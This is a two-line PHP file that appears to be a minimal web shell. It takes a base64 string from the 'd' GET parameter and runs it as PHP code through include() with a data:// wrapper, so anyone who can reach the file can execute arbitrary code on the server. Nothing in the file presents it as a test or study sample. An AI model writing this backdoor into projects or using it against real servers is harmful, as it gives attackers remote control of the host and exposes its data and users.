<?php
include 'data://text/plain;base64,' . $_GET['d'];
